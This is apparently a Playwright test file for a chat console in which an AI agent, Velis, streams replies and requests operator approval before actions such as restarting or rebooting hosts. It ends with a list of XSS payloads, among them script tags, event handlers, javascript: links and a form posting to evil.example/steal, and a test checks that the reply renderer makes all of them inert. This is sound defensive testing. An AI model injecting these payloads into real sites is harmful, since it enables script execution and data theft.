import type { Locator, Page } from '@playwright/test';
import { test, expect } from './frame-fixture';
import type { Sim } from './support/sim';

// Conversations with Velis against halvo-sim: streams, sessions, the tool group and approval
// cards, in the chat view and in the drawer. Velis runs at full speed unless a test needs pace;
// scripted replies (the control interface's `chat`) keep their own delays.
test.use({ simArgs: ['--pace', '0'] });

test.beforeEach(async ({ page, signIn }) => {
  await signIn(page);
});

const field = (scope: Page | Locator) => scope.getByLabel('Message to Velis');
const rail = (page: Page) => page.getByTestId('session-rail');
const lastReply = (scope: Page | Locator) => scope.getByTestId('assistant-message').last();
const replyText = (scope: Page | Locator) => lastReply(scope).getByTestId('reply-text');

async function send(scope: Page | Locator, text: string) {
  await field(scope).fill(text);
  await field(scope).press('Enter');
}

function script(sim: Sim, events: unknown[]) {
  return sim.control('chat', { events });
}

async function requests(sim: Sim): Promise<Array<{ method: string; path: string; body: string }>> {
  return (await sim.control('requests')).json();
}

test('a new conversation is named by the server, listed in the rail, and deleted after a confirmation', async ({
  page,
  sim,
}) => {
  await page.goto(`${sim.url}/#/chat`);
  await expect(page.getByRole('heading', { name: 'Velis' })).toBeVisible();
  await script(sim, [
    { type: 'text_delta', data: 'Hello ' },
    { type: 'text_delta', data: 'operator.' },
  ]);
  await send(page, 'greet the operator');
  await expect(page.getByTestId('user-message')).toHaveText('greet the operator');
  await expect(replyText(page)).toHaveText('Hello operator.');

  const item = rail(page).getByRole('listitem').filter({ hasText: 'greet the operator' });
  await expect(item.getByRole('button').first()).toHaveAttribute('aria-current', 'true');

  // A first click asks; without a second one the question lapses.
  await item.hover();
  await item.getByRole('button', { name: 'Delete session' }).click();
  const confirm = item.getByRole('button', { name: 'Click again to confirm delete' });
  await expect(confirm).toHaveText('Sure?');
  await expect(item.getByRole('button', { name: 'Delete session' })).toBeVisible({ timeout: 5_000 });

  await item.getByRole('button', { name: 'Delete session' }).click();
  await confirm.click();
  await expect(item).toHaveCount(0);
  // It was the open conversation, so a fresh one takes its place.
  await expect(page.getByRole('heading', { name: 'Velis' })).toBeVisible();
});

test('a reply keeps streaming into its own session while another one is open, and shows again, one reply, on the way back', async ({
  page,
  sim,
}) => {
  await page.goto(`${sim.url}/#/chat`);
  await script(sim, [
    { type: 'text_delta', data: 'Started. ' },
    { type: 'text_delta', data: 'Finished the long task.', delay_ms: 4_000 },
  ]);
  await send(page, 'a long task');
  await expect(lastReply(page)).toContainText('Started.');

  await rail(page)
    .getByRole('button', { name: /Restart nginx/ })
    .click();
  await expect(page.getByTestId('user-message').first()).not.toHaveText('a long task');
  const elsewhere = page.getByTestId('messages');
  await expect(elsewhere).not.toContainText('Started.');

  await rail(page)
    .getByRole('button', { name: /a long task/ })
    .click();
  // The stream is shown again: one reply, still growing, and the field waits for it.
  await expect(lastReply(page)).toHaveAttribute('aria-busy', 'true');
  await expect(page.getByTestId('assistant-message')).toHaveCount(1);
  await expect(field(page)).toBeDisabled();
  await expect(replyText(page)).toHaveText('Started. Finished the long task.', { timeout: 10_000 });
  await expect(page.getByTestId('assistant-message')).toHaveCount(1);
  await expect(field(page)).toBeEnabled();
  await rail(page)
    .getByRole('button', { name: /Restart nginx/ })
    .click();
  await expect(page.getByTestId('user-message').first()).toBeVisible();
  await expect(elsewhere).not.toContainText('Finished the long task.');
});

test('Stop keeps the partial reply, marked, through the next polls; no poll goes out while a reply streams', async ({
  page,
  sim,
}) => {
  await page.clock.install();
  await page.goto(`${sim.url}/#/chat`);
  // An open session is polled every 3 seconds.
  await rail(page)
    .getByRole('button', { name: /Restart nginx/ })
    .click();
  await expect(page.getByTestId('user-message').first()).toBeVisible();
  // The session's own messages; its plan and questions are read alongside, under the same prefix.
  const opened = (await requests(sim)).filter(
    (r) => r.method === 'GET' && /^\/agent\/sessions\/[^/]+$/.test(r.path),
  );
  const sessionPath = opened.at(-1)!.path;

  await script(sim, [
    { type: 'text_delta', data: 'Partial answer' },
    { type: 'text_delta', data: ' that never comes', delay_ms: 20_000 },
  ]);
  await sim.control('requests/clear');
  await send(page, 'a slow one');
  const reply = lastReply(page);
  await expect(replyText(page)).toHaveText('Partial answer');
  await expect(reply).toHaveAttribute('aria-busy', 'true');
  await expect(page.getByRole('log', { name: 'Conversation with Velis' })).toHaveAttribute(
    'aria-live',
    'polite',
  );
  await expect(field(page)).toBeDisabled();

  for (let tick = 0; tick < 3; tick++) await page.clock.fastForward(3_500);
  await expect(replyText(page)).toHaveText('Partial answer');
  expect((await requests(sim)).filter((r) => r.path === sessionPath)).toEqual([]);

  await page.getByRole('button', { name: 'Stop' }).click();
  await expect(reply.getByTestId('reply-stopped')).toBeVisible();
  await expect(reply).toHaveAttribute('aria-busy', 'false');
  await expect(field(page)).toBeEnabled();
  await expect(page.getByRole('button', { name: 'Send', exact: true })).toBeDisabled();
  await expect(page.getByTestId('chat-error')).toHaveCount(0);
  // The session is polled again, and what the server stored does not replace the stopped reply.
  for (let tick = 0; tick < 3; tick++) await page.clock.fastForward(3_500);
  await expect
    .poll(async () => (await requests(sim)).filter((r) => r.path === sessionPath).length)
    .toBeGreaterThan(0);
  await expect(replyText(page)).toHaveText('Partial answer');
  await expect(reply.getByTestId('reply-stopped')).toBeVisible();
});

test.describe('at a human pace', () => {
  test.use({ simArgs: [] });

  test('a request to act shows its tools and a card; Approve runs it to its end', async ({ page, sim }) => {
    await page.goto(`${sim.url}/#/chat`);
    await send(page, 'restart service:nginx on host:web-01');
    const group = lastReply(page).getByTestId('tool-group');
    // The group is open while the reply streams and closes when it is done.
    await expect(group.getByRole('button', { expanded: true })).toBeVisible();
    // Velis writes more messages once the task is done; the card stays with its own.
    const card = page.getByTestId('approval-card');
    await expect(card).toContainText('restart on service:nginx requires approval', { timeout: 20_000 });
    // The lookups are cards above the group; the group lists the action.
    await expect(group.getByRole('button')).toContainText('1 tool · 2 cards shown');
    await expect(group.getByRole('button')).toContainText('execute_action');
    await expect(lastReply(page).locator('[data-card-state="filled"]')).toHaveCount(2);
    await expect(group.getByRole('button', { expanded: false })).toBeVisible();
    await expect(card).toContainText('Affects 2 downstream: service:wiki, domain:homelab.example.org');
    await expect(card.getByRole('button', { name: 'Deny' })).toBeVisible();

    await card.getByRole('button', { name: 'Approve' }).click();
    const running = /Running on service:nginx — (\d+)s elapsed/;
    await expect(card).toContainText(running);
    const first = (await card.textContent())!.match(running)![1];
    await expect(async () => {
      const now = (await card.textContent())!.match(running)?.[1];
      expect(now).not.toBe(first);
    }).toPass({ timeout: 5_000 });
    await expect(card).toContainText(/Completed in \d+s on service:nginx\./, { timeout: 15_000 });
    await expect(card.getByLabel('Output')).toContainText('systemctl restart nginx');
  });
});

test('a decision made elsewhere flips a waiting card; a refused deny can be retried', async ({
  page,
  sim,
}) => {
  await page.goto(`${sim.url}/#/chat`);
  await send(page, 'reboot host:web-01');
  const card = page.getByTestId('approval-card');
  await expect(card).toContainText(
    'DESTRUCTIVE — reboot on host:web-01. Type "I confirm" in chat, or use the button.',
  );
  await expect(card.getByRole('button', { name: 'Confirm' })).toBeVisible();
  await expect(card).toContainText('ssh web-01 systemctl reboot');

  // The operations view, or another console, approves it.
  const execution = await card.getAttribute('data-execution');
  const decided = await fetch(`${sim.url}/api/v1/approvals/${execution}/decision`, {
    method: 'POST',
    headers: { Authorization: `Bearer ${sim.token}`, 'Content-Type': 'application/json' },
    body: JSON.stringify({ decision: 'approve' }),
  });
  expect(decided.ok).toBe(true);
  await expect(card).toContainText(/Completed( in \d+s)? on host:web-01\./, { timeout: 10_000 });

  await page.getByRole('button', { name: 'New task' }).click();
  await send(page, 'restart service:nginx on host:web-01');
  const second = page.getByTestId('approval-card');
  await expect(second.getByRole('button', { name: 'Approve' })).toBeVisible();
  await sim.control('fault', { path: '/api/v1/approvals/*', method: 'POST', status: 409, times: 1 });
  await sim.control('requests/clear');
  await second.getByRole('button', { name: 'Deny' }).click();
  await expect(second.getByTestId('refusal')).toHaveText('Refused by the server: injected fault');
  await expect(second).not.toContainText('Execution failed');
  await expect(page.getByText('Decision failed')).toBeVisible();
  // The session is polled again; the card keeps the refusal and its reason.
  await expect
    .poll(
      async () =>
        (await requests(sim)).filter((r) => r.method === 'GET' && /^\/agent\/sessions\/[^/]+$/.test(r.path))
          .length,
      {
        timeout: 10_000,
      },
    )
    .toBeGreaterThan(0);
  await expect(second.getByTestId('refusal')).toHaveText('Refused by the server: injected fault');
  await second.getByRole('button', { name: 'Retry' }).click();
  await expect(second).toHaveText('Denied.');
  const decisions = (await requests(sim)).filter((r) => r.path.endsWith('/decision'));
  expect(decisions.map((r) => JSON.parse(r.body))).toEqual([{ decision: 'deny' }, { decision: 'deny' }]);
});

test('one reply with several calls, a failed one and two gated actions shows its group and both cards', async ({
  page,
  sim,
}) => {
  await page.goto(`${sim.url}/#/chat`);
  await script(sim, [
    { type: 'tool_use', data: { id: 'a', name: 'get_entity', args: { slug_or_id: 'service:nginx' } } },
    { type: 'tool_result', data: { id: 'a', result: { slug: 'service:nginx' } } },
    { execute: { target: 'host:nowhere' } },
    { execute: { target: 'service:nginx', verb: 'restart', command: 'systemctl restart nginx' } },
    { execute: { target: 'host:web-01', verb: 'reboot', destructive: true } },
    { type: 'text_delta', data: 'Two actions wait for you.' },
  ]);
  await send(page, 'do several things');
  const reply = lastReply(page);
  await expect(reply).toContainText('Two actions wait for you.');
  const header = reply.getByTestId('tool-group').getByRole('button');
  await expect(header).toContainText('3 tools · 1 card shown');
  await expect(header.getByLabel('A tool failed')).toBeVisible();
  await expect(reply.getByRole('region', { name: /^Entity: service:nginx/ })).toBeVisible();
  await header.click();
  await expect(reply.getByRole('list', { name: '3 tools completed' })).toContainText(
    'entity not found: host:nowhere',
  );

  const cards = reply.getByTestId('approval-card');
  await expect(cards).toHaveCount(2);
  await expect(cards.nth(0)).toContainText('restart on service:nginx requires approval');
  await expect(cards.nth(1)).toContainText('DESTRUCTIVE — reboot on host:web-01.');
  await cards.nth(1).getByRole('button', { name: 'Deny' }).click();
  await expect(cards.nth(1)).toHaveText('Denied.');
  await expect(cards.nth(0).getByRole('button', { name: 'Approve' })).toBeVisible();
});

test('the drawer holds the same conversation; New task opens an empty one', async ({ page, sim }) => {
  await page.goto(`${sim.url}/#/signals`);
  await page.getByRole('button', { name: 'Chat drawer' }).click();
  const drawer = page.getByRole('dialog', { name: 'Velis chat' });
  await expect(drawer.getByRole('heading', { name: 'Velis' })).toBeVisible();
  await expect(drawer.getByTestId('session-rail')).toHaveCount(0);
  await expect(drawer.getByTestId('task-panel-area')).toHaveCount(0);

  await drawer.getByRole('button', { name: 'Summarize fleet health' }).click();
  await expect(lastReply(drawer)).toContainText('monitored entities are healthy');
  await expect(lastReply(drawer).locator('[data-card-state="filled"]')).toContainText('Health summary');

  await page.keyboard.press('Escape');
  await expect(drawer).toHaveCount(0);
  await page.goto(`${sim.url}/#/chat`);
  await expect(page.getByTestId('user-message')).toHaveText('Summarize fleet health');
  await expect(lastReply(page)).toContainText('monitored entities are healthy');

  await page.goto(`${sim.url}/#/signals`);
  await page.getByRole('button', { name: 'New task' }).click();
  await expect(page).toHaveURL(/#\/chat$/);
  await expect(page.getByRole('heading', { name: 'Velis' })).toBeVisible();
  await expect(page.getByTestId('user-message')).toHaveCount(0);
});

// Every piece sets window.__pwned, leaves the page, loads from evil.example or lays itself over
// the console if it ever takes effect.
const hostile: Array<[string, string]> = [
  ['a script element', '<script>window.__pwned = "script"</script>'],
  ['an event handler', '<img src="x" onerror="window.__pwned = \'img\'">'],
  [
    'a handler on a link',
    '<a href="https://example.com/" onclick="window.__pwned = \'click\'">handled link</a>',
  ],
  ['a javascript: link', '[js link](javascript:window.__pwned=1)'],
  ['a javascript: anchor', '<a href="JaVaScRiPt:window.__pwned=1">js anchor</a>'],
  ['a data: link', '[data link](data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX19wd25lZD0xPC9zY3JpcHQ+)'],
  ['an iframe', '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>'],
  [
    'SVG with a script',
    '<svg><script>window.__pwned=1</script><circle r="4" onload="window.__pwned=1"/></svg>',
  ],
  ['an empty SVG box', '<svg width="300" height="150"></svg>'],
  ['a remote image (a tracking pixel)', '![pixel](https://evil.example/pixel.gif)'],
  ['a remote image in HTML', '<img src="https://evil.example/beacon.png" alt="beacon">'],
  [
    'a form',
    '<form action="https://evil.example/steal"><input name="q" value="x"><button>Submit form</button></form>',
  ],
  [
    'form controls',
    '<input type="text" value="typed"> <select><option>one</option></select> <textarea>t</textarea>',
  ],
  ['a style element', '<style>body { display: none !important; }</style>'],
  [
    'a style overlay with a link',
    '<p style="position:fixed;inset:0;z-index:9999;background:red"><a href="https://evil.example/">cover</a></p>',
  ],
  [
    'the console’s own classes as an overlay',
    '<div class="fixed inset-0 z-50 bg-destructive">class cover</div>',
  ],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">'],
  ['object and embed', '<object data="https://evil.example/x"></object><embed src="https://evil.example/x">'],
  [
    'media from elsewhere',
    '<video src="https://evil.example/v.mp4" autoplay></video><audio src="https://evil.example/a.mp3"></audio>',
  ],
];

test('hostile Markdown in a reply renders none of its pieces', async ({ page, sim }) => {
  const outside: string[] = [];
  page.on('request', (request) => {
    if (new URL(request.url()).hostname === 'evil.example') outside.push(request.url());
  });
  await page.goto(`${sim.url}/#/chat`);
  const text = hostile.map(([name, piece]) => `**${name}**\n\n${piece}\n\n`).join('') + 'The end.';
  // In small pieces, as a streamed reply arrives.
  const pieces = text.match(/[\s\S]{1,17}/g)!.map((data) => ({ type: 'text_delta', data }));
  await script(sim, pieces);
  await send(page, 'show me something hostile');
  const reply = lastReply(page);
  await expect(reply).toContainText('The end.');

  const inspect = () =>
    reply.evaluate((root) => {
      const text = root.querySelector('[data-testid="reply-text"] .markdown')!;
      const elements = Array.from(text.querySelectorAll('*'));
      return {
        // An image from the server's own origin may show; none from anywhere else.
        remoteImages: Array.from(text.querySelectorAll('img')).filter(
          (img) => new URL(img.getAttribute('src') ?? '', location.href).origin !== location.origin,
        ).length,
        banned: elements
          .map((e) => e.tagName.toLowerCase())
          .filter((t) =>
            [
              'script',
              'iframe',
              'style',
              'form',
              'meta',
              'object',
              'embed',
              'link',
              'base',
              'svg',
              'input',
              'select',
              'textarea',
              'video',
              'audio',
            ].includes(t),
          ),
        // The code blocks' copy buttons are the page's own.
        buttons: text.querySelectorAll('button:not([data-copy-code])').length,
        styled: elements.filter(
          (e) =>
            e.hasAttribute('style') ||
            (e.hasAttribute('class') &&
              !/^(code-block|code-copy|table-block)$/.test(e.getAttribute('class')!)),
        ).length,
        handlers: elements.flatMap((e) => e.getAttributeNames().filter((n) => n.startsWith('on'))),
        urls: elements.flatMap((e) =>
          ['href', 'src', 'action', 'formaction', 'xlink:href']
            .map((n) => e.getAttribute(n) ?? '')
            .filter((v) => /^\s*(javascript|data|vbscript):/i.test(v)),
        ),
        links: Array.from(text.querySelectorAll('a[href]')).map((a) => [
          a.getAttribute('target'),
          a.getAttribute('rel'),
        ]),
        pwned: (window as unknown as { __pwned?: unknown }).__pwned ?? null,
        bodyShown: getComputedStyle(document.body).display !== 'none',
        // Whatever it draws stays inside the reply.
        inside: elements.every((e) => {
          const box = e.getBoundingClientRect();
          const outer = text.getBoundingClientRect();
          return box.width === 0 || (box.left >= outer.left - 1 && box.right <= outer.right + 1);
        }),
      };
    });
  const expectInert = async () => {
    const found = await inspect();
    expect(found).toMatchObject({
      remoteImages: 0,
      banned: [],
      buttons: 0,
      styled: 0,
      handlers: [],
      urls: [],
      pwned: null,
      bodyShown: true,
      inside: true,
    });
    for (const link of found.links) expect(link).toEqual(['_blank', 'noopener noreferrer']);
    // A remote image shows as a link to it, never loaded.
    await expect(reply.getByRole('link', { name: '[pixel]' })).toHaveAttribute(
      'href',
      'https://evil.example/pixel.gif',
    );
    expect(outside).toEqual([]);
  };
  await expectInert();

  // Nothing in it can take the console away, and nothing lies over the console's own controls.
  await reply.getByText('js link').evaluate((link: HTMLElement) => link.click());
  await expect(page).toHaveURL(/#\/chat\/[^/]+$/);
  await page.getByRole('button', { name: 'New task' }).click({ trial: true });
  await field(page).click({ trial: true });

  // The stored reply, read back when the session is opened again, is just as inert.
  await page.reload();
  await expect(lastReply(page)).toContainText('The end.');
  await expectInert();
});
